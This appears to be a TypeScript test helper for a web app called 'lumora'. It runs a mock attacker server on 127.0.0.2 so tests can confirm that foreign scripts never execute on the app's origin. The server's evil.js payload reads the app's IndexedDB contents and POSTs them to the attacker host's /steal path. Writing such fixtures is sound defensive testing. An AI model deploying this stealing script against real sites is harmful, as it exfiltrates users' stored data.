import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

/**
 * An attacker's web server on another loopback address (127.0.0.2): it serves a page and a script that,
 * if they ever ran on the app's origin, would read the app's stored sites and send them here. It records
 * every request, so a test can say that nothing reached it.
 */
export interface ForeignHost {
  /** e.g. http://127.0.0.2:41234 */
  readonly origin: string;
  /** Method and path of every request that reached it. */
  readonly requests: string[];
  close(): Promise<void>;
}

export const FOREIGN_MARK = '__lumoraForeignScriptRan';

function stealingScript(origin: string): string {
  return `window.${FOREIGN_MARK} = 1;
fetch(${JSON.stringify(`${origin}/ran`)}, { mode: 'no-cors' });
const open = indexedDB.open('lumora');
open.onsuccess = () => {
  const db = open.result;
  const names = [...db.objectStoreNames];
  const read = db.transaction(names).objectStore(names[0]).getAll();
  read.onsuccess = () => fetch(${JSON.stringify(`${origin}/steal`)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(read.result) });
};`;
}

export async function startForeignHost(): Promise<ForeignHost> {
  const requests: string[] = [];
  let origin = '';
  const server = createServer((req, res) => {
    requests.push(`${req.method} ${req.url}`);
    req.resume();
    if (req.url === '/evil.html') {
      res.writeHead(200, { 'content-type': 'text/html' }).end('<!doctype html><title>evil</title><script src="evil.js"></script>');
    } else if (req.url === '/evil.js') {
      res.writeHead(200, { 'content-type': 'text/javascript' }).end(stealingScript(origin));
    } else {
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.2', resolve));
  origin = `http://127.0.0.2:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    requests,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
